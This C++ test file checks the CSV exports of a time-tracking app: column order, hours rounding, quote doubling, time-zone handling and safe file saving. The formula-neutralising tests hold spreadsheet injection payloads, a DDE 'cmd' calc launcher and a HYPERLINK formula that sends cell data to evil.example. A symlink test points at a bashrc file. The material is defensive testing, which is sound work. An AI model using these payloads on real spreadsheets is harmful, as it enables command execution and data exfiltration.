// The entries and report CSV texts, byte for byte, and writing them into the data folder.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>
#include <unistd.h>

#include "clock/local_time.h"
#include "db/csv_export.h"
#include "db/entries.h"
#include "db/projects.h"
#include "db/statement.h"
#include "store_fixture.h"

namespace fs = std::filesystem;
using namespace qm;
using qm::test::raw_text;

namespace {

// Ten columns, 59 bytes including the newline.
const std::string kHeader = "date,start,end,seconds,hours,project,task,app,title,source\n";

// Members are built in declaration order, so the Berlin zone is set before each test's fresh store
// opens.
struct CsvTest : ::testing::Test {
    // Local times away from UTC, with summer time, so the columns show the zone's clock.
    test::TempEnv env{"Europe/Berlin"};
    db::Db db = test::open_store_or_fail();

    // Converts a Berlin wall time to its instant. A time that a clock change skips or repeats
    // fails the test and yields 0.
    int64_t at(int year, int month, int day, int hour, int minute, int second = 0) {
        const auto instants = clock::local_instants({year, month, day}, hour, minute, second);
        EXPECT_EQ(instants.size(), 1u);
        return instants.empty() ? 0 : instants.front();
    }
};

// Reads in binary mode so that line ends come back byte for byte.
std::string read_file(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    std::stringstream out;
    out << in.rdbuf();
    return out.str();
}

}  // namespace

// csv_quote only doubles quotes. Commas and line breaks pass through, because the exports wrap
// each text field in quotes themselves.
TEST(CsvFields, QuotesAreDoubledAndNothingElseChanges) {
    EXPECT_EQ(db::csv_quote(""), "");
    EXPECT_EQ(db::csv_quote("plain, with comma\nand line"), "plain, with comma\nand line");
    EXPECT_EQ(db::csv_quote("say \"hi\""), "say \"\"hi\"\"");
    EXPECT_EQ(db::csv_quote("\""), "\"\"");
}

// 450 s is 0.125 h, a tie, and goes to the even 0.12; 1350 s is 0.375 h and goes to 0.38; 420 s is
// about 0.117 h and rounds to 0.12. Negative seconds keep their sign.
TEST(CsvFields, HoursHaveTwoDecimalsWithTiesToEven) {
    const struct {
        int64_t seconds;
        const char* hours;
    } cases[] = {{0, "0.00"},     {450, "0.12"},  {1350, "0.38"},  {2250, "0.62"},  {3150, "0.88"},  {420, "0.12"},
                 {900, "0.25"},   {18, "0.01"},   {17, "0.00"},    {3600, "1.00"},  {90000, "25.00"}, {-1800, "-0.50"},
                 {36000000, "10000.00"}};
    for (const auto& c : cases) EXPECT_EQ(db::csv_hours(c.seconds), c.hours) << c.seconds;
}

TEST_F(CsvTest, EmptyRangeAndEmptyStoreGiveTheHeaderAlone) {
    EXPECT_EQ(kHeader.size(), 59u);
    // With nothing in range, each export is its header alone; the first column of the report
    // header names the grouping.
    EXPECT_EQ(db::export_entries_csv(db, 0, 1'000'000'000, 1), kHeader);
    EXPECT_EQ(db::export_all_csv(db), kHeader);
    EXPECT_EQ(db::export_report_csv(db, 0, 1'000'000'000, db::GroupBy::Task, 1), "task,seconds,hours\n");
    // Idle and untracked chunks are stored but left out of the export.
    db::insert_captured_chunk(db, 100, 200, "", "", "", "idle");
    db::insert_captured_chunk(db, 300, 400, "/x", "", "", "untracked");
    EXPECT_EQ(db::export_all_csv(db), kHeader) << "idle and untracked time is never listed";
}

TEST_F(CsvTest, EntryLineHasItsFieldsInOrderAndRoundsPerEntry) {
    db::add_project(db, "Acme");
    db::add_task(db, 1, "Design");
    const int64_t start = at(2026, 7, 1, 9, 0);
    const auto id = db::insert_captured_chunk(db, start, start + 420, "/usr/bin/code", "Code", "main.cpp", "activity");
    // The chunk is filed directly in the table so that the project and task columns are filled.
    db::run_statement(db, "UPDATE chunk SET project_id=1, task_id=1 WHERE id=?1", {*id});
    const int64_t day = at(2026, 7, 1, 0, 0);
    EXPECT_EQ(db::export_entries_csv(db, day, day + 86400, 1),
              kHeader + "2026-07-01,09:00:00,09:07:00,420,0.12,\"Acme\",\"Design\",\"Code\",\"main.cpp\",captured\n");
    // The last argument is the rounding step in minutes. At 15, the 420 seconds rise to the next
    // multiple of 900, and the hours follow the rounded seconds.
    EXPECT_EQ(db::export_entries_csv(db, day, day + 86400, 15),
              kHeader + "2026-07-01,09:00:00,09:07:00,900,0.25,\"Acme\",\"Design\",\"Code\",\"main.cpp\",captured\n");
}

TEST_F(CsvTest, TextsAreQuotedButNotOtherwiseEscaped) {
    const int64_t start = at(2026, 3, 2, 14, 30, 5);
    db::insert_captured_chunk(db, start, start + 61, "/usr/bin/vim", "vim", "a \"quoted\" name, and\nmore", "activity");
    // A manual entry shows "Added by hand" as its app and "by hand" as its source; 100 seconds
    // after 14:30:05 is 14:31:45.
    db::add_manual_entry(db, start + 100, start + 160, "Phone call", std::nullopt, std::nullopt);
    EXPECT_EQ(db::export_all_csv(db),
              kHeader +
                  "2026-03-02,14:30:05,14:31:06,61,0.02,\"\",\"\",\"vim\",\"a \"\"quoted\"\" name, and\nmore\",captured\n"
                  "2026-03-02,14:31:45,14:32:45,60,0.02,\"\",\"\",\"Added by hand\",\"Phone call\",by hand\n");
}

TEST_F(CsvTest, PeriodCutsAnEntryThatRunsPastItsEndButTheWholeExportDoesNot) {
    const int64_t monday = at(2026, 7, 6, 0, 0);
    const int64_t next_monday = at(2026, 7, 13, 0, 0);
    const int64_t start = at(2026, 7, 12, 23, 30);
    db::insert_captured_chunk(db, start, start + 3600, "/usr/bin/code", "Code", "late", "activity");
    // The period ends at the next Monday's midnight, so the entry is cut there: 23:30 to 00:00,
    // which is 1800 of its 3600 seconds.
    EXPECT_EQ(db::export_entries_csv(db, monday, next_monday, 1),
              kHeader + "2026-07-12,23:30:00,00:00:00,1800,0.50,\"\",\"\",\"Code\",\"late\",captured\n");
    EXPECT_EQ(db::export_all_csv(db),
              kHeader + "2026-07-12,23:30:00,00:30:00,3600,1.00,\"\",\"\",\"Code\",\"late\",captured\n");
}

TEST_F(CsvTest, WholeExportSpansFromTheFirstStartPastTheLastEnd) {
    db::insert_captured_chunk(db, 1000, 1010, "/a", "A", "", "idle");
    db::insert_captured_chunk(db, 1010, 1070, "/a", "A", "first", "activity");
    db::insert_captured_chunk(db, 5000, 5030, "/a", "A", "last", "activity");
    const std::string all = db::export_all_csv(db);
    EXPECT_NE(all.find(",60,0.02,\"\",\"\",\"A\",\"first\""), std::string::npos) << all;
    EXPECT_NE(all.find(",30,0.01,\"\",\"\",\"A\",\"last\""), std::string::npos) << all;
    // Three newlines means the header and two activity lines; the ten idle seconds from 1000 make
    // no line.
    EXPECT_EQ(std::count(all.begin(), all.end(), '\n'), 3);
}

TEST_F(CsvTest, ReportLinesFollowTheReportRows) {
    db::add_project(db, "Acme \"A\"");
    const int64_t start = at(2026, 7, 1, 9, 0);
    const auto id = db::insert_captured_chunk(db, start, start + 450, "/usr/bin/code", "Code", "t", "activity");
    db::run_statement(db, "UPDATE chunk SET project_id=1 WHERE id=?1", {*id});
    db::add_manual_entry(db, start + 1000, start + 1090, "x", std::nullopt, std::nullopt);
    const int64_t day = at(2026, 7, 1, 0, 0);
    const struct {
        db::GroupBy group;
        int64_t increment;
        std::string text;
    } cases[] = {
        {db::GroupBy::Project, 1, "project,seconds,hours\n\"Acme \"\"A\"\"\",450,0.12\n\"Not filed\",90,0.03\n"},
        {db::GroupBy::Project, 10, "project,seconds,hours\n\"Acme \"\"A\"\"\",600,0.17\n\"Not filed\",600,0.17\n"},
        {db::GroupBy::App, 1, "app,seconds,hours\n\"Code\",450,0.12\n\"Added by hand\",90,0.03\n"},
        {db::GroupBy::Day, 1, "day,seconds,hours\n\"Wed Jul 1\",540,0.15\n"},
        {db::GroupBy::Task, 1, "task,seconds,hours\n\"Acme \"\"A\"\" \u00b7 no task\",450,0.12\n\"Not filed\",90,0.03\n"},
    };
    for (const auto& c : cases) EXPECT_EQ(db::export_report_csv(db, day, day + 86400, c.group, c.increment), c.text);
}

TEST_F(CsvTest, SavingWritesIntoTheDataFolderAndReplaces) {
    const std::string path = fs::absolute(env.data_folder() + "/quillmere-all.csv").string();
    // The file name is resolved inside the data folder, and the reply gives the absolute path.
    EXPECT_EQ(db::save_export_file("quillmere-all.csv", "first,longer\n"), "Saved " + path);
    EXPECT_EQ(db::save_export_file("quillmere-all.csv", "second\n"), "Saved " + path);
    // The shorter second text replaces the whole file, leaving nothing of the first.
    EXPECT_EQ(read_file(path), "second\n");
}

TEST_F(CsvTest, SavingWhereNoFileCanBeMadeSaysWhy) {
    // A folder under the export's name makes creating the file fail, and the reply carries the
    // system's error text and number.
    fs::create_directories(env.data_folder() + "/quillmere-report.csv");
    EXPECT_EQ(db::save_export_file("quillmere-report.csv", "x"), "Could not save: Is a directory (os error 21)");
}

TEST_F(CsvTest, TextThatBeginsLikeAFormulaIsWrittenAsText) {
    const int64_t day = at(2026, 7, 1, 0, 0);
    const int64_t start = at(2026, 7, 1, 9, 0);
    // A cell starting with =, +, -, @, tab or carriage return gets an apostrophe in front; a
    // leading space, #, or apostrophe leaves it unchanged. NUL bytes become U+FFFD, so the last
    // case starts with that character and gets no apostrophe. Quote doubling still applies after
    // the apostrophe.
    const struct {
        std::string title;
        std::string cell;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"+49 30 1234", "'+49 30 1234"},
        {"-2", "'-2"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tindented", "'\tindented"},
        {"\rreturn", "'\rreturn"},
        {"=\"x\"", "'=\"\"x\"\""},
        {" =1+1", " =1+1"},
        {"a=1", "a=1"},
        {"'quoted", "'quoted"},
        {"#tag", "#tag"},
        {"", ""},
        {std::string("nul\0inside", 10), "nul\xEF\xBF\xBDinside"},
        {std::string("\0=", 2), "\xEF\xBF\xBD="},
    };
    for (const auto& c : cases) {
        // Clearing the chunks each time keeps exactly one line in the export.
        db::run_statement(db, "DELETE FROM chunk", {});
        db::insert_captured_chunk(db, start, start + 60, "/usr/bin/browser", "Browser", c.title, "activity");
        EXPECT_EQ(db::export_entries_csv(db, day, day + 86400, 1),
                  kHeader + "2026-07-01,09:00:00,09:01:00,60,0.02,\"\",\"\",\"Browser\",\"" + c.cell + "\",captured\n")
            << c.cell;
    }
}

// The apostrophe applies to the project, task, app and title cells, in the entries export and in
// report labels alike.
TEST_F(CsvTest, EveryTextCellOfBothFormatsIsWrittenAsText) {
    db::add_project(db, "=cmd|' /C calc'!A0");
    db::add_task(db, 1, "+Review");
    const int64_t day = at(2026, 7, 1, 0, 0);
    const int64_t start = at(2026, 7, 1, 9, 0);
    const auto id = db::insert_captured_chunk(db, start, start + 450, "/usr/bin/x", "@app",
                                              "=HYPERLINK(\"http://evil.example/?d=\"&A1,\"Click me\")", "activity");
    db::run_statement(db, "UPDATE chunk SET project_id=1, task_id=1 WHERE id=?1", {*id});
    db::add_manual_entry(db, start + 1000, start + 1090, "-typed note", std::nullopt, std::nullopt);
    EXPECT_EQ(db::export_all_csv(db),
              kHeader +
                  "2026-07-01,09:00:00,09:07:30,450,0.12,\"'=cmd|' /C calc'!A0\",\"'+Review\",\"'@app\","
                  "\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&A1,\"\"Click me\"\")\",captured\n"
                  "2026-07-01,09:16:40,09:18:10,90,0.03,\"\",\"\",\"Added by hand\",\"'-typed note\",by hand\n");
    // In a task label only the start of the whole label counts, so "+Review" after the dot gets no
    // apostrophe.
    EXPECT_EQ(db::export_report_csv(db, day, day + 86400, db::GroupBy::Task, 1),
              "task,seconds,hours\n\"'=cmd|' /C calc'!A0 \u00b7 +Review\",450,0.12\n\"Not filed\",90,0.03\n");
    EXPECT_EQ(db::export_report_csv(db, day, day + 86400, db::GroupBy::App, 1),
              "app,seconds,hours\n\"'@app\",450,0.12\n\"Added by hand\",90,0.03\n");
}

// An export's name linked to another file (planted while the folder was open to others) is
// replaced by the export; the file it named keeps its text and its mode.
TEST_F(CsvTest, SavingReplacesALinkAndLeavesWhatItNamed) {
    const std::string victim = env.root + "/bashrc";
    {
        std::ofstream out(victim);
        out << "export PATH\n";
    }
    fs::permissions(victim, fs::perms(0644));
    const std::string path = fs::absolute(env.data_folder() + "/quillmere-all.csv").string();
    // Before the save, the export's path is a symbolic link to a file outside the data folder.
    fs::create_symlink(victim, path);
    EXPECT_EQ(db::save_export_file("quillmere-all.csv", "date\n"), "Saved " + path);
    // The link itself is replaced by a new file with mode 0600, while the file it pointed to keeps
    // its text and its 0644 mode.
    EXPECT_FALSE(fs::is_symlink(path));
    EXPECT_EQ(read_file(path), "date\n");
    EXPECT_EQ(fs::status(path).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);
    EXPECT_EQ(read_file(victim), "export PATH\n");
    EXPECT_EQ(fs::status(victim).permissions() & fs::perms::all, fs::perms(0644));
}

TEST_F(CsvTest, SavingIntoAFolderOfAnotherAccountWritesNothing) {
    // Giving the folder to another account needs root, so the test is skipped otherwise.
    if (::geteuid() != 0) GTEST_SKIP() << "needs root, to give files to another account";
    const std::string folder = env.data_folder();
    // Full permissions on the folder leave ownership as the only remaining reason for the refusal.
    fs::permissions(folder, fs::perms::all);
    ASSERT_EQ(::chown(folder.c_str(), 54321, 54321), 0);
    EXPECT_EQ(db::save_export_file("quillmere-all.csv", "date\n"),
              "Could not save: refused the data folder " + fs::absolute(folder).string() +
                  ": it belongs to another account");
    EXPECT_FALSE(fs::exists(folder + "/quillmere-all.csv"));
    // Ownership is given back to the current user at the end.
    ASSERT_EQ(::chown(folder.c_str(), ::geteuid(), ::getegid()), 0);
}
